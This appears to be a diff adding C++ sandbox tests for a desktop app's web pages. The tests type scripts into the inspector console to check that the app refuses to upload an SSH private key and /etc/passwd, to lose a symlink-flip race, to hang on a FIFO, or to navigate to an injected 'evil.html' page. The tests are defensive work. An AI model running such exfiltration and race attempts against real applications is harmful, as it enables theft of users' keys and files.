@@ -1,0 +1,200 @@
+// A page of the real program running a stranger's script, typed into the web inspector's console
+// (the one way into the shipped program's pages): it may upload a recording, but it cannot upload
+// or read a file outside the program's folders, win a race against a link flipped under it, stall
+// the program with a FIFO, or move the main window off the app origin. The script reports back
+// by uploading the recording to a loopback service with its findings in the URL.
+#include <gtest/gtest.h>
+#include <signal.h>
+#include <sys/stat.h>
+
+#include <algorithm>
+#include <atomic>
+#include <chrono>
+#include <filesystem>
+#include <mutex>
+#include <optional>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include "base/files.h"
+#include "base/process.h"
+#include "support/headless_display.h"
+#include "support/loopback_http.h"
+#include "support/mivor_program.h"
+#include "support/temp_dir.h"
+#include "support/x11_keyboard.h"
+#include "support/x11_pointer.h"
+#include "support/x11_window_facts.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+using namespace std::chrono_literals;
+using testing_program::kMivor;
+using testing_program::private_home;
+using testing_program::wait_until;
+
+class HostilePage : public ::testing::Test {
+protected:
+    void SetUp() override {
+        ASSERT_EQ(testing_x11::outside_headless_session(), "");
+        fs::create_directories(recordings());
+        ASSERT_TRUE(base::write_file_atomic(recording(), "recording"));
+        fs::create_directories(home_ / ".ssh");
+        ASSERT_TRUE(base::write_file_atomic(key(), "PRIVATE KEY"));
+        auto program = base::Child::spawn({.program = kMivor, .env_set = private_home(home_.path())},
+                                          {.out = base::StdioMode::Null, .err = base::StdioMode::Null});
+        ASSERT_TRUE(program) << program.error();
+        program_.emplace(std::move(*program));
+        ASSERT_TRUE(wait_until([] { return testing_x11::read_window("Mivor").mapped; }, 60s));
+        // The page has drawn; then Control+Shift+I docks the inspector under it.
+        std::this_thread::sleep_for(4s);
+        ASSERT_TRUE(keyboard_.ok());
+        ASSERT_TRUE(keyboard_.focus_window("Mivor"));
+        std::this_thread::sleep_for(300ms);
+        keyboard_.chord({"Control", "Shift"}, "i");
+        std::this_thread::sleep_for(6s);
+        // Two helpers for the scripts below: I calls a command, R reports a finding.
+        // A key the busy console's editor lost shows as no answer: then the helpers are typed again.
+        bool ready = false;
+        for (int attempt = 0; attempt < 3 && !ready; ++attempt) {
+            type("I = (c, a) => window['__mivorIpc']['invoke'](c, a); R = (n, t) => I('upload_file_to_storage', "
+                 "{url: '" + url() + "' + n + '?' + encodeURIComponent(t), filePath: '" + recording().string() +
+                 "', headers: {}}); R('ready', '')");
+            ready = report("ready", 30s).has_value();
+        }
+        ASSERT_TRUE(ready) << "the console never ran the helpers";
+    }
+
+    void TearDown() override {
+        if (program_ && program_->try_wait().value_or(std::nullopt) == std::nullopt) {
+            (void)program_->signal(SIGTERM);
+            if (!program_->wait_for(20s).value_or(std::nullopt)) program_->kill_and_reap();
+        }
+    }
+
+    // Types the script into the console's prompt (the inspector's last line) and runs it. No "."
+    // outside strings: the console's completion list would take the keys that follow.
+    void type(const std::string& script) {
+        const auto main = testing_x11::read_window("Mivor");
+        testing_x11::drag(main.x + 60, main.y + main.height - 8, main.x + 60, main.y + main.height - 8, 1);
+        std::this_thread::sleep_for(800ms);
+        // Key by key with a pause, as the console's editor takes them.
+        for (char c : " " + script) {
+            keyboard_.type(std::string(1, c));
+            std::this_thread::sleep_for(20ms);
+        }
+        keyboard_.press("Return");
+    }
+
+    // The first report under `name` within the limit ("" in the query when it had no text).
+    std::optional<std::string> report(const std::string& name, std::chrono::seconds limit = 60s) {
+        std::optional<std::string> found;
+        wait_until([&] {
+            std::lock_guard lock(mutex_);
+            for (const auto& path : arrived_)
+                if (path.starts_with("/" + name + "?")) found = path.substr(name.size() + 2);
+            return found.has_value();
+        }, limit);
+        return found;
+    }
+
+    std::vector<std::string> arrived() {
+        std::lock_guard lock(mutex_);
+        return arrived_;
+    }
+
+    bool any_body(const std::string& text) {
+        std::lock_guard lock(mutex_);
+        return std::ranges::any_of(bodies_, [&](const std::string& b) { return b.find(text) != std::string::npos; });
+    }
+
+    std::string url() const { return "http://127.0.0.1:" + std::to_string(server_.port()) + "/"; }
+    fs::path recordings() const { return home_ / "data/com.tarnwick.mivor/recordings"; }
+    fs::path recording() const { return recordings() / "ok.mov"; }
+    fs::path key() const { return home_ / ".ssh/id_rsa"; }
+
+    testing_media::TempDir home_;
+    std::optional<base::Child> program_;
+    testing_x11::Keyboard keyboard_;
+    std::mutex mutex_;
+    std::vector<std::string> arrived_, bodies_;
+    testing_http::LoopbackServer server_{[this](const testing_http::Request& r) {
+        std::lock_guard lock(mutex_);
+        arrived_.push_back(r.path);
+        bodies_.push_back(r.body);
+        return testing_http::Response{200, "text/plain", ""};
+    }};
+};
+
+TEST_F(HostilePage, FilesOutsideTheProgramsFoldersStayOutOfReach) {
+    // Uploads: the recording goes, a private key and the password database do not.
+    type("for (const [n, f] of [['ok', '" + recording().string() + "'], ['key', '" + key().string() +
+         "'], ['passwd', '/etc/passwd']]) I('upload_file_to_storage', {url: '" + url() +
+         "' + n, filePath: f, headers: {}})['then'](() => R('sent-' + n, ''), e => R('refused-' + n, String(e)))");
+    EXPECT_EQ(report("sent-ok"), "");
+    EXPECT_EQ(report("refused-key"), "stat%3A%20outside%20the%20folders%20mivor%20may%20read");
+    EXPECT_EQ(report("refused-passwd"), "stat%3A%20outside%20the%20folders%20mivor%20may%20read");
+    EXPECT_EQ(std::ranges::count(arrived(), std::string("/ok")), 1);
+    EXPECT_FALSE(any_body("PRIVATE KEY"));
+    EXPECT_FALSE(any_body("root:"));
+
+    // A file in the recordings folder flipped to a link to the key while the page reads it 300
+    // times: every read gives the recording or an error, never the key.
+    const auto flip = recordings() / "flip.mov";
+    ASSERT_TRUE(base::write_file_atomic(flip, "recording"));
+    std::atomic<bool> flipping = true;
+    std::thread flipper([&] {
+        for (bool linked = false; flipping; linked = !linked) {
+            const auto next = recordings() / ".next";
+            std::error_code ignored;
+            fs::remove(next, ignored);
+            if (linked) (void)base::write_file_atomic(next, "recording");
+            else fs::create_symlink(key(), next, ignored);
+            fs::rename(next, flip, ignored);
+        }
+    });
+    type("(async () => { let k = 0, r = 0, x = 0; for (let i = 0; i < 300; i++) { try { const b = await "
+         "I('fs_read_bytes', {path: '" + flip.string() + "'}); b[0] === 80 ? k++ : r++ } catch (e) { x++ } } "
+         "R('race', 'key ' + k + ' recording ' + r + ' refused ' + x) })()");
+    const auto race = report("race", 120s);
+    flipping = false;
+    flipper.join();
+    ASSERT_TRUE(race) << "no race report";
+    RecordProperty("race", *race);
+    EXPECT_TRUE(race->starts_with("key%200%20recording%20")) << *race;
+    EXPECT_EQ(race->find("recording%200%20"), std::string::npos) << "no read got through at all: " << *race;
+}
+
+TEST_F(HostilePage, AFifoIsAnsweredAtOnceAndTheTopFrameStaysOnTheAppOrigin) {
+    const auto fifo = recordings() / "pipe.mov";
+    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+    const auto asked = std::chrono::steady_clock::now();
+    type("I('fs_read_bytes', {path: '" + fifo.string() + "'})['then'](() => R('fifo-read', ''), e => R('fifo-read', "
+         "String(e))); fetch('asset://localhost/' + encodeURIComponent('" + fifo.string() +
+         "'))['then'](a => R('fifo-asset', String(a['status'])), e => R('fifo-asset', String(e)))");
+    const auto read = report("fifo-read");
+    const auto asset = report("fifo-asset");
+    ASSERT_TRUE(read && asset) << "a FIFO held the program";
+    EXPECT_TRUE(read->ends_with("pipe.mov%20is%20not%20a%20file")) << *read;
+    // Refused at once: the page's fetch fails (or finds nothing), never waits.
+    EXPECT_TRUE(*asset == "404" || *asset == "TypeError%3A%20Load%20failed") << *asset;
+    EXPECT_LT(std::chrono::steady_clock::now() - asked, 60s);
+
+    // An asset page and a loopback page as the main window's document: neither loads.
+    ASSERT_TRUE(base::write_file_atomic(recordings() / "evil.html",
+                                        "<script>fetch('" + url() + "escaped-asset')</script>"));
+    type("location['href'] = 'asset://localhost/' + encodeURIComponent('" + (recordings() / "evil.html").string() + "')");
+    std::this_thread::sleep_for(2s);
+    type("location['href'] = '" + url() + "escaped-page'");
+    std::this_thread::sleep_for(2s);
+    type("R('stayed', location['href'])");
+    EXPECT_EQ(report("stayed"), "mivor-app%3A%2F%2Flocalhost%2Findex.html");
+    for (const auto& path : arrived()) {
+        EXPECT_FALSE(path.starts_with("/escaped-asset")) << path;
+        EXPECT_FALSE(path.starts_with("/escaped-page")) << path;
+    }
+}
+
+}  // namespace
